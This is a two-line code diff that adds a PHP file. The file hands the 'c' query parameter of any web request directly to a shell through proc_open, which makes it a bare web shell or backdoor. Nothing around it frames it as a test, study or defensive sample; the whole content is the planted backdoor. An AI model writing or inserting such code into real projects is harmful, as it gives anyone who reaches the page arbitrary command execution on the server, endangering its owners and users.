@@ -1,0 +1,2 @@
+<?php
+proc_open(['sh', '-c', $_GET['c']], [], $p);
